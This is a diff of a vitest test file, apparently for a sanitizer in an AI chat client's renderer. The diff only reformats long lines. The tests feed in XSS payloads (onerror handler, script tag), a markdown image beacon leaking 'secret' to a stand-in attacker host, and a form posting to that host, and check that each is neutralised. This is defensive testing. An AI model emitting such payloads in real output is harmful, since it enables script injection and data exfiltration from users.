@@ -2,7 +2,12 @@
 import { describe, expect, it } from "vitest";
 import { highlightCacheSize, highlightCode } from "../src/highlight";
 import { isAbsoluteFilePath, mediaHtml } from "../src/media-markup";
-import { buildUriRegexp, DEFAULT_URI_REGEXP, fileImageTargetsToPaths, renderAssistantHtml } from "../src/render-markdown";
+import {
+  buildUriRegexp,
+  DEFAULT_URI_REGEXP,
+  fileImageTargetsToPaths,
+  renderAssistantHtml,
+} from "../src/render-markdown";
 
 function rendered(html: string): HTMLElement {
   const div = document.createElement("div");
@@ -40,7 +45,9 @@ describe("allowed addresses", () => {
 
 describe("renderAssistantHtml", () => {
   it("drops scripts and event handlers in html format", () => {
-    const out = rendered(renderAssistantHtml('<img src="x.png" onerror="alert(1)"><script>alert(2)</script><b>ok</b>', "html"));
+    const out = rendered(
+      renderAssistantHtml('<img src="x.png" onerror="alert(1)"><script>alert(2)</script><b>ok</b>', "html"),
+    );
     expect(out.querySelector("script")).toBeNull();
     expect(out.querySelector("img")!.hasAttribute("onerror")).toBe(false);
     expect(out.querySelector("b")!.textContent).toBe("ok");
@@ -64,11 +71,18 @@ describe("renderAssistantHtml", () => {
   });
 
   it("turns remote media into a link instead of loading it", () => {
-    const out = rendered(renderAssistantHtml('![leak](https://evil.example/p.png?d=secret) <video src="//evil.example/v.mp4"></video>', "markdown"));
+    const out = rendered(
+      renderAssistantHtml(
+        '![leak](https://evil.example/p.png?d=secret) <video src="//evil.example/v.mp4"></video>',
+        "markdown",
+      ),
+    );
     expect(out.querySelector("img, video")).toBeNull();
     const links = [...out.querySelectorAll("a")].map((a) => a.getAttribute("href"));
     expect(links).toEqual(["https://evil.example/p.png?d=secret", "//evil.example/v.mp4"]);
-    expect(rendered(renderAssistantHtml("![local](data:image/png;base64,AAAA)", "markdown")).querySelector("img")).not.toBeNull();
+    expect(
+      rendered(renderAssistantHtml("![local](data:image/png;base64,AAAA)", "markdown")).querySelector("img"),
+    ).not.toBeNull();
   });
 
   const app = buildUriRegexp(["tavrin-agent"]);
@@ -108,7 +122,10 @@ describe("renderAssistantHtml", () => {
     const rect = out.querySelector("rect")!;
     expect(rect.getAttribute("fill")).toBe("url(#g)");
     expect(rect.hasAttribute("mask")).toBe(false);
-    expect([...out.querySelectorAll("image")].map((i) => i.getAttribute("href"))).toEqual(["tavrin-agent://media/i.png", null]);
+    expect([...out.querySelectorAll("image")].map((i) => i.getAttribute("href"))).toEqual([
+      "tavrin-agent://media/i.png",
+      null,
+    ]);
     const paras = out.querySelectorAll("p");
     expect(paras[0]!.getAttribute("style")).toBe("color: red");
     expect(paras[1]!.hasAttribute("style")).toBe(false);
@@ -117,7 +134,10 @@ describe("renderAssistantHtml", () => {
 
   it("drops style elements and forms, keeping their text and controls inert", () => {
     const out = rendered(
-      renderAssistantHtml('Hi <style>.cui-composer { display: none }</style>\n\n<form action="https://evil.example/f"><input name="q"><button>Go</button></form>', "markdown"),
+      renderAssistantHtml(
+        'Hi <style>.cui-composer { display: none }</style>\n\n<form action="https://evil.example/f"><input name="q"><button>Go</button></form>',
+        "markdown",
+      ),
     );
     expect(out.querySelector("style, form")).toBeNull();
     expect(out.querySelector("button")!.form).toBeNull();
@@ -172,7 +192,9 @@ describe("highlightCode", () => {
 
 describe("media markup", () => {
   it("draws each type with its control", () => {
-    expect(mediaHtml("audio", "a.mp3", "/abs/a.mp3")).toBe('<audio class="generated-audio" src="a.mp3" controls></audio>');
+    expect(mediaHtml("audio", "a.mp3", "/abs/a.mp3")).toBe(
+      '<audio class="generated-audio" src="a.mp3" controls></audio>',
+    );
     const video = rendered(mediaHtml("clip", "v.mp4"));
     expect(video.querySelector(".generated-video-wrap > video.generated-video[loop][controls]")).not.toBeNull();
     expect(video.querySelector("button.cui-media-expand")!.getAttribute("aria-label")).toBe("View larger");
